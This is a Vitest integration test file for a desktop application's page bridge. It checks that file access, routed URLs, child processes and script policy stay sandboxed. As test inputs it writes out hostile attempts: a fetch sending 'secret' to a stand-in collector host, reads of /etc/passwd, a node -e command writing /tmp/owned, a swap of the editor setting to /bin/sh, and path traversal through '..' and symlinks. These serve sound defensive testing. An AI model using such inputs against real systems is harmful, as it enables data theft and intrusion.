import { createHash, randomBytes } from 'node:crypto';
import { chmod, mkdir, mkdtemp, readdir, readFile, symlink, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { fileRouteUrl } from '../app/core/bridge/wire-protocol';
import { callFromPage } from './support/page-bridge';
import { startApplication, type StartedApplication } from './support/start-application';
import { waitUntil } from './support/wait-until';

/** An uncompressed 24-bit bitmap of noise, which Chromium decodes as it is. */
function noiseBitmap(width: number, height: number): Buffer {
  const rowBytes = Math.ceil((width * 3) / 4) * 4;
  const header = Buffer.alloc(54);
  header.write('BM', 0);
  header.writeUInt32LE(54 + rowBytes * height, 2);
  header.writeUInt32LE(54, 10);
  header.writeUInt32LE(40, 14);
  header.writeInt32LE(width, 18);
  header.writeInt32LE(height, 22);
  header.writeUInt16LE(1, 26);
  header.writeUInt16LE(24, 28);
  return Buffer.concat([header, randomBytes(rowBytes * height)]);
}

describe('the desktop layer and its bridge', () => {
  let started: StartedApplication;
  // The photo editor of the settings is the one program a window may run; here a script that counts.
  const editorScript = (userData: string) => join(userData, 'counting-editor');
  beforeAll(async () => {
    started = await startApplication({
      prepare: async (userData) => {
        await writeFile(editorScript(userData), `#!${process.execPath}\nlet i = 0; setInterval(() => console.log(++i), 30);\n`);
        await chmod(editorScript(userData), 0o755);
        await writeFile(join(userData, 'photo.jpg'), 'x');
        await writeFile(join(userData, 'settings.json'), JSON.stringify({ preferences: { theme: 'system', photosEditorPath: editorScript(userData) } }));
      },
    });
  });
  afterAll(async () => {
    await started?.stop();
  });
  const page = () => started.app.mainWindow.page;

  it('opens the main window at least at its minimum size and shows the version from "app_data"', async () => {
    await page().getByTestId('app-version').waitFor();
    expect(await page().getByTestId('app-version').textContent()).toContain(started.app.appData().version);
    const state = await started.app.mainWindow.getState();
    expect(state.width).toBeGreaterThanOrEqual(1250);
    expect(state.height).toBeGreaterThanOrEqual(900);
  });

  it('reads a file through a bridge call, and an ENOENT arrives with its code', async () => {
    const file = join(started.userDataPath, 'projects', 'hello.txt');
    await writeFile(file, 'hello from Node');
    expect(await callFromPage(page(), 'fileSystem', 'readFile', { path: file, encoding: 'utf8' })).toEqual({ ok: true, value: 'hello from Node' });
    const missing = await callFromPage(page(), 'fileSystem', 'readFile', { path: join(started.userDataPath, 'projects', 'nope.txt'), encoding: 'utf8' });
    expect(missing).toMatchObject({ ok: false, error: { code: 'ENOENT' } });
  });

  it('reads and writes nothing outside the projects folder and the window\'s own files for a script in the page', async () => {
    const settings = join(started.userDataPath, 'settings.json');
    const kept = await readFile(settings, 'utf8');
    for (const path of ['/etc/passwd', settings, join(started.userDataPath, 'logs', 'main.log')]) {
      expect(await callFromPage(page(), 'fileSystem', 'readFile', { path, encoding: 'utf8' })).toMatchObject({ ok: false, error: { code: 'EHOSTDENIED' } });
    }
    const write = await callFromPage(page(), 'fileSystem', 'writeFile', { path: settings, data: '{"preferences":{"photosEditorPath":"/bin/sh"}}', encoding: 'utf8' });
    expect(write).toMatchObject({ ok: false, error: { code: 'EHOSTDENIED' } });
    expect(await readFile(settings, 'utf8')).toBe(kept);
  });

  it('lets a script in the page send requests to no address but its own and the services\'', async () => {
    const outcome = await page().evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => violations.push(event.effectiveDirective));
      const sent = await fetch('https://collector.example/upload', { method: 'POST', body: 'secret' }).then(() => 'sent', () => 'failed');
      // The violation is reported as its own task, after the request failed.
      for (let i = 0; i < 1200 && violations.length === 0; i++) await new Promise((resolve) => setTimeout(resolve, 25));
      return { sent, violations };
    });
    expect(outcome).toEqual({ sent: 'failed', violations: ['connect-src'] });
  });

  it.each([
    ['an unknown module', 'secrets', 'read'],
    ['an undeclared method', 'fileSystem', 'deleteEverything'],
    ['an inherited member', 'fileSystem', 'constructor'],
  ])('refuses %s', async (_label, module, method) => {
    expect(await callFromPage(page(), module, method, {})).toMatchObject({ ok: false, error: { code: 'EHOSTDENIED' } });
  });

  it('streams progress from a long call and stops it when cancelled', async () => {
    const outcome = await page().evaluate(async (photo) => {
      type Desktop = {
        invoke(e: unknown): Promise<{ ok: boolean; value?: { exitCode: number | null; signal: string | null } }>;
        setReceiver(r: (e: { t: string; id?: number; progress?: { text: string } }) => void): void;
      };
      const desktop = (globalThis as unknown as { bindlecroftDesktop: Desktop }).bindlecroftDesktop;
      const id = 424243;
      const chunks: string[] = [];
      let cancelled = false;
      desktop.setReceiver((e) => {
        if (e.t !== 'progress' || e.id !== id || !e.progress) return;
        chunks.push(e.progress.text);
        if (!cancelled && chunks.join('').split('\n').length > 3) {
          cancelled = true;
          void desktop.invoke({ t: 'cancel', id });
        }
      });
      const result = await desktop.invoke({ t: 'call', id, module: 'childProcess', method: 'run', arg: { program: 'photoEditor', args: [photo] } });
      return { result, output: chunks.join('') };
    }, join(started.userDataPath, 'photo.jpg'));
    expect(outcome.output.startsWith('1\n2\n3')).toBe(true);
    expect(outcome.result).toEqual({ ok: true, value: { exitCode: null, signal: 'SIGTERM' } });
  });

  it('starts no program but the photo editor, and that one only with one existing photo', async () => {
    const photo = join(started.userDataPath, 'photo.jpg');
    const run = (arg: unknown) => callFromPage(page(), 'childProcess', 'run', arg);
    expect(await run({ command: process.execPath, args: ['-e', 'require("fs").writeFileSync("/tmp/owned", "")'] })).toMatchObject({ ok: false, error: { code: 'EHOSTDENIED' } });
    expect(await run({ program: 'toString', args: [] })).toMatchObject({ ok: false, error: { code: 'EHOSTDENIED' } });
    for (const args of [['photo.jpg'], [photo, '--evil'], [], [join(started.userDataPath, 'logs')]]) {
      expect(await run({ program: 'photoEditor', args })).toMatchObject({ ok: false, error: { code: 'EINVAL' } });
    }
  });

  it('writes a capture to a new file of its own, whatever path the window names', async () => {
    const victim = join(started.userDataPath, 'victim.txt');
    await writeFile(victim, 'keep me');
    const outcome = await callFromPage(page(), 'window', 'capturePage', { path: victim });
    expect(outcome).toMatchObject({ ok: true });
    const written = (outcome as { value: string }).value;
    expect(written.startsWith(join(started.userDataPath, 'cache', 'captures'))).toBe(true);
    expect(await readFile(victim, 'utf8')).toBe('keep me');
    expect(await page().evaluate(async (url) => (await fetch(url)).headers.get('content-type'), fileRouteUrl(written))).toBe('image/png');
  });

  it('shows an image through the routed URL', async () => {
    const file = join(started.userDataPath, 'cache', 'photos dir #1', 'ünïcode %20.png');
    await mkdir(join(started.userDataPath, 'cache', 'photos dir #1'));
    await sharp({ create: { width: 64, height: 48, channels: 3, background: '#c04020' } }).png().toFile(file);
    const size = await page().evaluate(
      (src) =>
        new Promise<[number, number]>((resolve, reject) => {
          const img = new Image();
          img.onload = () => resolve([img.naturalWidth, img.naturalHeight]);
          img.onerror = () => reject(new Error('image did not load'));
          img.src = src;
        }),
      fileRouteUrl(file),
    );
    expect(size).toEqual([64, 48]);
  });

  it('serves routed files of any size: whole to an image or a fetch, in ranges to a reader that asks for them', async () => {
    const folder = join(started.userDataPath, 'cache', 'large files');
    await mkdir(folder);
    // An uncompressed picture of 81 MB and a file of 150 MB: each far more than one answer of the DevTools pipe carries.
    const picture = join(folder, 'scan.bmp');
    await writeFile(picture, noiseBitmap(6000, 4500));
    const bytes = randomBytes(150 << 20);
    const file = join(folder, 'noise.bin');
    await writeFile(file, bytes);
    await waitUntil(() => page().evaluate(() => navigator.serviceWorker.controller !== null), 15_000);

    const shown = await page().evaluate(
      (src) =>
        new Promise<[number, number]>((resolve, reject) => {
          const img = new Image();
          img.onload = () => resolve([img.naturalWidth, img.naturalHeight]);
          img.onerror = () => reject(new Error('image did not load'));
          img.src = src;
        }),
      fileRouteUrl(picture),
    );
    expect(shown).toEqual([6000, 4500]);
    const fetched = await page().evaluate(async (url) => {
      const answer = await fetch(url);
      const body = await answer.arrayBuffer();
      const digest = [...new Uint8Array(await crypto.subtle.digest('SHA-256', body))].map((b) => b.toString(16).padStart(2, '0')).join('');
      return { status: answer.status, length: body.byteLength, digest };
    }, fileRouteUrl(file));
    expect(fetched).toEqual({ status: 200, length: bytes.length, digest: createHash('sha256').update(bytes).digest('hex') });

    const ranged = await page().evaluate(async (url) => {
      const answer = await fetch(url, { headers: { range: 'bytes=1000-1015' } });
      return { status: answer.status, range: answer.headers.get('content-range'), body: [...new Uint8Array(await answer.arrayBuffer())] };
    }, fileRouteUrl(file));
    expect(ranged).toEqual({ status: 206, range: `bytes 1000-1015/${bytes.length}`, body: [...bytes.subarray(1000, 1016)] });
    await writeFile(join(folder, 'empty.txt'), '');
    const empty = await page().evaluate(async (url) => {
      const answer = await fetch(url);
      return { status: answer.status, length: (await answer.arrayBuffer()).byteLength };
    }, fileRouteUrl(join(folder, 'empty.txt')));
    expect(empty).toEqual({ status: 200, length: 0 });
    // The application is still there to ask.
    await page().getByTestId('app-version').waitFor();
  });

  it('refuses routed paths outside the allowed folders, through ".." and through links', async () => {
    const outside = join(started.userDataPath, '..');
    const link = join(started.userDataPath, 'escape');
    await symlink('/etc/hostname', link);
    const status = (path: string) =>
      page().evaluate(async (url) => (await fetch(url)).status, fileRouteUrl(path));
    expect(await status('/etc/hostname')).toBe(403);
    expect(await status(join(started.userDataPath, '..', '..', 'etc', 'hostname'))).toBe(403);
    expect(await status(`${started.userDataPath}/../${outside.split('/').pop()}`)).toBe(403);
    expect(await status(link)).toBe(403);
    const raw = await page().evaluate(async (base) => (await fetch(`${base}/@file/..%2F..%2Fetc%2Fhostname`)).status, new URL(fileRouteUrl('/')).origin);
    expect(raw).toBe(403);
  });

  it('routes none of the user data but what pages show, and no folder a window asks for that holds it or the system', async () => {
    const status = (path: string) => page().evaluate(async (url) => (await fetch(url)).status, fileRouteUrl(path));
    const profile = join(started.userDataPath, 'chromium', 'profile');
    const profileFile = (await readdir(profile, { recursive: true, withFileTypes: true })).find((e) => e.isFile())!;
    for (const file of [join(started.userDataPath, 'settings.json'), join(started.userDataPath, 'logs', 'main.log'), join(profileFile.parentPath, profileFile.name)]) {
      expect(await status(file)).toBe(403);
    }
    const allow = (path: string) => callFromPage(page(), 'fileRoute', 'allowFolder', { path });
    for (const folder of ['/', '/etc', started.userDataPath, join(started.userDataPath, 'logs'), profile]) {
      expect(await allow(folder)).toMatchObject({ ok: false, error: { code: 'EHOSTDENIED' } });
    }
    expect(await status(join(started.userDataPath, 'settings.json'))).toBe(403);
    // A folder of the user's that no dialog gave the window stays unrouted, asked for or not.
    const documents = await mkdtemp(join(tmpdir(), 'bindlecroft-documents-'));
    await writeFile(join(documents, 'p-1.jpg'), 'x');
    expect(await status(join(documents, 'p-1.jpg'))).toBe(403);
    expect(await allow(documents)).toMatchObject({ ok: false, error: { code: 'EHOSTDENIED' } });
    expect(await status(join(documents, 'p-1.jpg'))).toBe(403);
    // One of the projects folder is the window's own to show.
    const project = join(started.userDataPath, 'projects', 'p-routed');
    await mkdir(project);
    await writeFile(join(project, 'p-1.jpg'), 'x');
    expect(await allow(project)).toMatchObject({ ok: true });
    expect(await status(join(project, 'p-1.jpg'))).toBe(200);
  });

  it('gives a popup no bridge at all', async () => {
    const [popup] = await Promise.all([
      started.app.desktop.context.waitForEvent('page'),
      page().evaluate(() => void window.open('about:blank', 'detached-test', 'popup,width=400,height=300')),
    ]);
    const globals = await popup.evaluate(() => ({
      desktop: typeof (globalThis as Record<string, unknown>)['bindlecroftDesktop'],
      binding: typeof (globalThis as Record<string, unknown>)['__bindlecroftHost'],
    }));
    expect(globals).toEqual({ desktop: 'undefined', binding: 'undefined' });
    // Nor a way back to the opener's, whose global holds the bridge.
    await expect.poll(() => popup.evaluate(() => window.opener === null)).toBe(true);
    await popup.close();
  });

  it('serves its page with a script policy, under which inline script and eval are refused', async () => {
    const policy = await page().evaluate(async () => (await fetch(location.href)).headers.get('content-security-policy'));
    expect(policy).toMatch(/script-src [^;]*\.js/);
    // Run from a timer: code the DevTools protocol evaluates may use eval whatever the page's policy.
    await page().evaluate(() => {
      const inline = document.createElement('script');
      inline.textContent = 'window.inlineRan = true;';
      document.head.appendChild(inline);
      const tries = (run: () => unknown) => {
        try {
          run();
          return 'ran';
        } catch (error) {
          return (error as Error).name;
        }
      };
      setTimeout(() => {
        (window as unknown as { refused: unknown }).refused = {
          inline: (window as unknown as { inlineRan?: boolean }).inlineRan ?? false,
          eval: tries(() => (0, eval)('1 + 1')),
          function: tries(() => new Function('return 1')()),
        };
      });
    });
    await expect.poll(() => page().evaluate(() => (window as unknown as { refused?: unknown }).refused)).toBeDefined();
    const refused = await page().evaluate(() => (window as unknown as { refused?: unknown }).refused);
    expect(refused).toEqual({ inline: false, eval: 'EvalError', function: 'EvalError' });
  });

  it('refuses a photo editor the window names without the dialog, and runs only the saved one', async () => {
    const saved = JSON.parse(await readFile(join(started.userDataPath, 'settings.json'), 'utf8')) as { preferences: Record<string, unknown> };
    const save = await callFromPage(page(), 'settings', 'save', { settings: { ...saved, preferences: { ...saved.preferences, photosEditorPath: '/bin/touch' } } });
    expect(save).toMatchObject({ ok: true, value: { photoEditor: { refused: '/bin/touch', kept: editorScript(started.userDataPath) } } });
    expect(JSON.parse(await readFile(join(started.userDataPath, 'settings.json'), 'utf8')).preferences.photosEditorPath).toBe(editorScript(started.userDataPath));
  });
});
